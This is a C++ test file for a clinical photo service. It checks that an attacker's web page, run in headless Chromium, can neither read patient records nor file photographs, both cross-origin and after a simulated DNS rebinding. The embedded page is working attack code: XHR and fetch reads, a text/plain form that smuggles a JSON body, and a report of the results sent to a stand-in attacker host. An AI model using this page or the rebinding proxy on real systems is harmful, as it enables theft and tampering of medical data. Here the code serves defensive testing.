#include <gtest/gtest.h>
#include <signal.h>
#include <sys/wait.h>

#include <condition_variable>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <memory>
#include <mutex>
#include <regex>
#include <string>
#include <utility>
#include <vector>

#include "http/HttpServer.h"
#include "http/Perimeter.h"
#include "tests/host/ServerProcess.h"
#include "tests/program/ChildProcess.h"
#include "tests/support/ClinicalDatabases.h"
#include "tests/support/HttpClient.h"
#include "tests/support/JpegFixtures.h"
#include "tests/support/ScratchFolder.h"

// What a web page in a nurse's browser can do to the service: headless Chromium loads an attacker's page,
// which tries to read a patient's record and to file a photograph, in the ways a page can (fetch with and
// without CORS, XMLHttpRequest, a form), first from a site of its own (cross-origin), then after the
// attacker's name was made to lead to the service (DNS rebinding: the page and the service then share an
// origin). The ward clients, played by curl and Python, are served as before.
//
// The names are the browser's only: --host-resolver-rules sends ward-server.test, attacker.test and
// evil.test to 127.0.0.1. The rebinding is played by a proxy script that fetches the page itself from the
// attacker's server and sends everything the page asks of the service's paths straight to the service: so
// the page has the origin http://evil.test:8080 and reaches the service as its own site, as after a
// rebinding.

namespace {

namespace fs = std::filesystem;

struct CommandResult {
  int status = -1;
  std::string output;
};

CommandResult RunCommand(const std::string& command, const fs::path& scratch) {
  const fs::path out = scratch / "command-output";
  const int status = std::system((command + " > '" + out.string() + "' 2>&1 < /dev/null").c_str());
  std::ifstream file(out, std::ios::binary);
  return {WIFEXITED(status) ? WEXITSTATUS(status) : -1,
          std::string(std::istreambuf_iterator<char>(file), {})};
}

std::string Quoted(const std::string& text) {
  std::string quoted = "'";
  for (char c : text) quoted += c == '\'' ? std::string("'\\''") : std::string(1, c);
  return quoted + "'";
}

// An upload as the ward clients send it, of the photograph `fileName`.
std::string UploadBody(const std::string& fileName, const std::string& picture) {
  return R"({"Request":{"PATIENT_ID":"1234","STUDY_DATE":"2026/12/15 09:30:00","BYOUTOU_NAME":"内科病棟",)"
         R"("DECUBITUS_BUNRUI":"体幹（背面）","DECUBITUS_KUBUN":"仙骨部","FILE_NAME":")" +
         fileName + R"(","DECUBITUS_PICTURE":")" + picture + R"("}})";
}

// The attacker's page. `target` is where it sends its requests: the service's own address (cross-origin),
// or nothing (its own origin, after the rebinding). Each attempt is one line of the page's text.
std::string AttackPage(const std::string& target, const std::string& picture) {
  return R"(<!doctype html><html><head><meta charset="utf-8"><title>attack</title></head><body>
<iframe name="sink"></iframe>
<script>
const target = ")" +
         target + R"(";
const picture = ")" +
         picture + R"(";
const lines = [];
function note(line) { lines.push(line); }
function body(fileName) {
  return JSON.stringify({Request: {PATIENT_ID: '1234', STUDY_DATE: '2026/12/15 09:30:00', BYOUTOU_NAME: '内科病棟',
    DECUBITUS_BUNRUI: '体幹（背面）', DECUBITUS_KUBUN: '仙骨部', FILE_NAME: fileName, DECUBITUS_PICTURE: picture}});
}
function giveUp() { return new Promise((_, reject) => setTimeout(() => reject(new Error('no answer')), 10000)); }
async function attempt(name, run) {
  try { note(name + ': ' + await Promise.race([run(), giveUp()])); }
  catch (failure) { note(name + ': failed ' + failure.name); }
}
async function shown(response) { return response.type + ' ' + response.status + ' ' + await response.text(); }
function xhr() {
  return new Promise((resolve, reject) => {
    const request = new XMLHttpRequest();
    request.open('GET', target + '/PatientInfo?Request=1234');
    request.onload = () => resolve('status ' + request.status + ' ' + request.responseText);
    request.onerror = () => reject(new TypeError('network'));
    request.send();
  });
}
// A form's text/plain body is name=value: the name carries the JSON up to a last field whose value closes it.
function form(fileName) {
  return new Promise(resolve => {
    const sent = document.createElement('form');
    sent.method = 'POST'; sent.action = target + '/PictureTransfer'; sent.enctype = 'text/plain'; sent.target = 'sink';
    const field = document.createElement('input');
    field.type = 'hidden'; field.name = body(fileName).slice(0, -2) + ',"x":"'; field.value = '"}}';
    sent.appendChild(field); document.body.appendChild(sent);
    document.querySelector('iframe').onload = () => resolve('submitted');
    sent.submit();
  });
}
async function attack() {
  await attempt('read fetch cors', async () => shown(await fetch(target + '/PatientInfo?Request=1234')));
  await attempt('read fetch no-cors', async () => shown(await fetch(target + '/PatientInfo?Request=1234', {mode: 'no-cors'})));
  await attempt('read xhr', xhr);
  await attempt('upload fetch json', async () => shown(await fetch(target + '/PictureTransfer', {method: 'POST', body: body('attack-json.jpg')})));
  await attempt('upload fetch no-cors text/plain', async () => shown(await fetch(target + '/PictureTransfer',
      {method: 'POST', mode: 'no-cors', headers: {'Content-Type': 'text/plain'}, body: body('attack-plain.jpg')})));
  await attempt('upload form text/plain', () => form('attack-form.jpg'));
  // What the page saw goes home to the attacker's server.
  await fetch('/report', {method: 'POST', body: lines.join('\n') + '\nend'});
}
attack();
</script></body></html>)";
}

// What the attacker's page sends home.
class Report {
 public:
  void Arrived(std::string text) {
    std::lock_guard lock(mutex_);
    text_ = std::move(text);
    arrived_.notify_all();
  }
  // The report, once it has come (empty after a minute without one).
  std::string Await() {
    std::unique_lock lock(mutex_);
    arrived_.wait_for(lock, std::chrono::minutes(1), [&] { return !text_.empty(); });
    return std::exchange(text_, {});
  }

 private:
  std::mutex mutex_;
  std::condition_variable arrived_;
  std::string text_;
};

// The attacker's web server: the page at any path, including those a proxy is asked for, and the report.
class AttackerModule : public http::WebModule {
 public:
  AttackerModule(const std::string& page, Report& report) : page_(page), report_(report) {}
  void HandleRequest(const http::WebRequest& request, http::WebResponse& response) override {
    if (request.Method() == "POST" && request.PathInfo().ends_with("/report")) {
      report_.Arrived(request.Content());
      return;
    }
    response.ContentType = "text/html; charset=utf-8";
    response.Content = page_;
  }

 private:
  const std::string& page_;
  Report& report_;
};

class BrowserPerimeterTest : public testing::Test {
 protected:
  void SetUp() override {
    testing_support::CreateClinicalDatabases("wound_browser", "patient_browser");
    picture_ = testing_support::EncodeBase64(testing_support::MakeJpeg(64, 48));
    http::Perimeter open;  // the attacker's own server serves browsers
    open.refuseBrowsers = false;
    attacker_.SetPerimeter(open);
    attacker_.SetDefaultPort(0);
    attacker_.SetActive(true);
  }
  void TearDown() override { attacker_.SetActive(false); }

  // The program with `service` as its [Service] section, and a status listener for the metrics.
  std::unique_ptr<host_testing::ServerProcess> StartProgram(const std::string& name,
                                                            const std::string& service) {
    // The picture root is the administrator's: the program never makes it.
    fs::create_directories(pictures_);
    auto program = std::make_unique<host_testing::ServerProcess>(
        name, host_testing::ClusterIni("wound_browser", "patient_browser", pictures_.string()) +
                  "[Status]\nPort=" + std::to_string(statusPort_) + "\n[Service]\n" + service);
    EXPECT_TRUE(program->AnswersWithin(8080, std::chrono::seconds(30))) << program->Output();
    return program;
  }

  // Loads `url` in headless Chromium and returns what the page saw, once its attempts have ended.
  std::string Browse(const std::string& url, std::vector<std::string> extraOptions = {}) {
    const fs::path profile = scratch_ / ("chromium-" + std::to_string(++browsers_));
    std::vector<std::string> command = {"/usr/bin/chromium",
                                        "--headless",
                                        "--no-sandbox",
                                        "--disable-gpu",
                                        "--disable-quic",
                                        "--no-first-run",
                                        "--disable-background-networking",
                                        "--disable-component-update",
                                        "--disable-sync",
                                        "--user-data-dir=" + profile.string(),
                                        "--host-resolver-rules=MAP ward-server.test 127.0.0.1, MAP "
                                        "attacker.test 127.0.0.1, MAP evil.test 127.0.0.1"};
    command.insert(command.end(), extraOptions.begin(), extraOptions.end());
    command.push_back(url);
    const std::string output = (scratch_ / ("chromium-" + std::to_string(browsers_) + ".txt")).string();
    program_testing::ChildProcess chromium(command, program_testing::EnvironmentWith({{"DISPLAY", ""}}),
                                           output);
    const std::string text = report_.Await();
    chromium.Signal(SIGTERM);
    chromium.WaitForExit(std::chrono::seconds(20));
    EXPECT_TRUE(text.ends_with("\nend")) << "the page's report: " << text;
    return text;
  }

  // The proxy script that plays the rebinding: the page comes from the attacker's server, the service's
  // paths from the service.
  std::vector<std::string> RebindingOptions() const {
    const std::string script =
        "function FindProxyForURL(url, host) {"
        " if (host == 'evil.test' && url.indexOf('/PatientInfo') < 0 && url.indexOf('/PictureTransfer') < 0)"
        "  return 'PROXY 127.0.0.1:" +
        std::to_string(attacker_.ListeningPort()) +
        "';"
        " return 'DIRECT'; }";
    return {"--proxy-pac-url=data:application/x-ns-proxy-autoconfig;base64," +
            testing_support::EncodeBase64(
                std::span(reinterpret_cast<const std::uint8_t*>(script.data()), script.size()))};
  }

  std::string Metrics() { return testing_support::Get(statusPort_, "/metrics").body; }

  // The lines of the program's journal about refusals.
  static std::vector<std::string> RefusalLines(const host_testing::ServerProcess& program) {
    std::vector<std::string> lines;
    for (const std::string& line : program.OutputLines())
      if (line.find("要求を拒否しました") != std::string::npos) lines.push_back(line);
    return lines;
  }

  // What the ward clients do, each as its own program: a patient's record and an upload, sent to 127.0.0.1
  // under the name `host` ("127.0.0.1" or a name of the server's).
  void WardClientsAreServed(const std::string& host, const std::string& fileName) {
    const std::string resolve = " --resolve " + Quoted(host + ":8080:127.0.0.1") + " ";
    const std::string base = "http://" + host + ":8080";
    const CommandResult curlRead =
        RunCommand("curl -sS" + resolve + Quoted(base + "/PatientInfo?Request=1234"), scratch_);
    EXPECT_EQ(curlRead.status, 0) << curlRead.output;
    EXPECT_NE(curlRead.output.find("\"Name\":\"山田 太郎\""), std::string::npos) << curlRead.output;
    const CommandResult python = RunCommand(
        "python3 -c " +
            Quoted("import sys, urllib.request\n"
                   "request = urllib.request.Request('http://127.0.0.1:8080/PatientInfo?Request=1234',"
                   " headers={'Host': sys.argv[1] + ':8080'})\n"
                   "print(urllib.request.urlopen(request).read().decode())") +
            " " + Quoted(host),
        scratch_);
    EXPECT_EQ(python.status, 0) << python.output;
    EXPECT_NE(python.output.find("\"Name\":\"山田 太郎\""), std::string::npos) << python.output;
    std::ofstream(scratch_ / "upload.json", std::ios::binary) << UploadBody(fileName, picture_);
    const CommandResult curlUpload =
        RunCommand("curl -sS -X POST --data-binary @" + Quoted((scratch_ / "upload.json").string()) +
                       resolve + Quoted(base + "/PictureTransfer"),
                   scratch_);
    EXPECT_EQ(curlUpload.output, "OK");
    EXPECT_TRUE(fs::exists(pictures_ / "ID00001234" / "RS202612" / "15" / fileName)) << fileName;
  }

  // The body the attacker's form sends, sent as a ward client would, without a browser's headers: it is
  // filed, so that only the service's refusal kept the form's from being filed.
  void TheFormsBodyWouldBeFiled(const std::string& fileName) {
    const std::string json = UploadBody(fileName, picture_);
    std::ofstream(scratch_ / "form.txt", std::ios::binary)
        << json.substr(0, json.size() - 2) + ",\"x\":\"=\"}}\r\n";
    const CommandResult sent =
        RunCommand("curl -sS -H 'Content-Type: text/plain' --data-binary @" +
                       Quoted((scratch_ / "form.txt").string()) + " http://127.0.0.1:8080/PictureTransfer",
                   scratch_);
    EXPECT_EQ(sent.output, "OK");
    EXPECT_TRUE(fs::exists(pictures_ / "ID00001234" / "RS202612" / "15" / fileName)) << fileName;
  }

  // The photographs the attacker's page tried to file.
  std::vector<std::string> AttackFilesOnDisk() const {
    std::vector<std::string> found;
    if (!fs::exists(pictures_)) return found;
    for (const auto& entry : fs::recursive_directory_iterator(pictures_))
      if (entry.path().filename().string().starts_with("attack-")) found.push_back(entry.path().string());
    return found;
  }

  const testing_support::ScratchFolder scratchFolder_{"BrowserPerimeter"};
  const fs::path& scratch_ = scratchFolder_.Path();
  const fs::path pictures_ = scratch_ / "pictures";
  const std::uint16_t statusPort_ = testing_support::FreePort();
  std::string picture_;
  std::string page_;
  Report report_;
  http::HttpServer attacker_{[this] { return std::make_unique<AttackerModule>(page_, report_); }};
  int browsers_ = 0;
};

// Cross-origin, with the service's settings as installed: the browser's own rules keep the reads from the
// page, and the service refuses every request the page makes, the uploads included.
TEST_F(BrowserPerimeterTest, APageFromAnotherSiteCanNeitherReadNorFile) {
  auto program = StartProgram("BrowserCrossOrigin", "");
  WardClientsAreServed("127.0.0.1", "ward-before.jpg");

  page_ = AttackPage("http://ward-server.test:8080", picture_);
  const std::string text =
      Browse("http://attacker.test:" + std::to_string(attacker_.ListeningPort()) + "/cross-origin");
  for (const char* line : {"read fetch cors: failed TypeError", "read fetch no-cors: opaque 0 ",
                           "read xhr: failed TypeError", "upload fetch json: failed TypeError",
                           "upload fetch no-cors text/plain: opaque 0 ", "upload form text/plain: submitted"})
    EXPECT_NE(text.find(std::string(line) + "\n"), std::string::npos) << line << " in:\n" << text;
  EXPECT_EQ(text.find("山田"), std::string::npos) << text;
  EXPECT_EQ(AttackFilesOnDisk(), std::vector<std::string>{});

  WardClientsAreServed("ward-server.test", "ward-after.jpg");
  TheFormsBodyWouldBeFiled("control-form.jpg");
  const std::string metrics = Metrics();
  std::smatch browser;
  ASSERT_TRUE(std::regex_search(metrics, browser,
                                std::regex("bedsore_refusals_total\\{cause=\"browser\"\\} (\\d+)")));
  // The no-cors read and both uploads carry Origin; the CORS reads are refused too.
  EXPECT_GE(std::stoi(browser[1]), 5) << metrics;
  // Every refusal of the page's, one journal line: one client, one cause, one minute.
  EXPECT_EQ(RefusalLines(*program),
            std::vector<std::string>{"<4>要求を拒否しました cause=browser client=127.0.0.1"});
}

// After a rebinding the page shares the service's origin, so the browser no longer keeps the answers from it.
// Over plain HTTP a browser sends neither Origin nor Sec-Fetch-* with a GET to its own origin: what refuses
// the read is the Host check, with the server's names given (Hosts=); the uploads carry Origin.
TEST_F(BrowserPerimeterTest, APageAfterARebindingCanNeitherReadNorFileWhenTheServersNamesAreGiven) {
  auto program = StartProgram("BrowserRebinding", "Hosts=ward-server.test\n");
  WardClientsAreServed("ward-server.test", "ward-by-name.jpg");
  WardClientsAreServed("127.0.0.1", "ward-by-address.jpg");

  page_ = AttackPage("", picture_);
  const std::string text = Browse("http://evil.test:8080/rebinding", RebindingOptions());
  const std::string hostRefusal = "basic 403 このホスト名への要求には応じません。";
  const std::string browserRefusal = "basic 403 ブラウザからの要求には応じません。";
  for (const std::string& line :
       {"read fetch cors: " + hostRefusal, "read fetch no-cors: " + hostRefusal,
        std::string("read xhr: status 403 このホスト名への要求には応じません。"),
        "upload fetch json: " + browserRefusal, "upload fetch no-cors text/plain: " + browserRefusal,
        std::string("upload form text/plain: submitted")})
    EXPECT_NE(text.find(line + "\n"), std::string::npos) << line << " in:\n" << text;
  EXPECT_EQ(text.find("山田"), std::string::npos) << text;
  EXPECT_EQ(AttackFilesOnDisk(), std::vector<std::string>{});

  const std::string metrics = Metrics();
  for (const char* counted :
       {"bedsore_refusals_total{cause=\"host\"} 3\n", "bedsore_refusals_total{cause=\"browser\"} 3\n"})
    EXPECT_NE(metrics.find(counted), std::string::npos) << counted << metrics;
  EXPECT_EQ(RefusalLines(*program),
            (std::vector<std::string>{"<4>要求を拒否しました cause=host client=127.0.0.1",
                                      "<4>要求を拒否しました cause=browser client=127.0.0.1"}));
}

}  // namespace
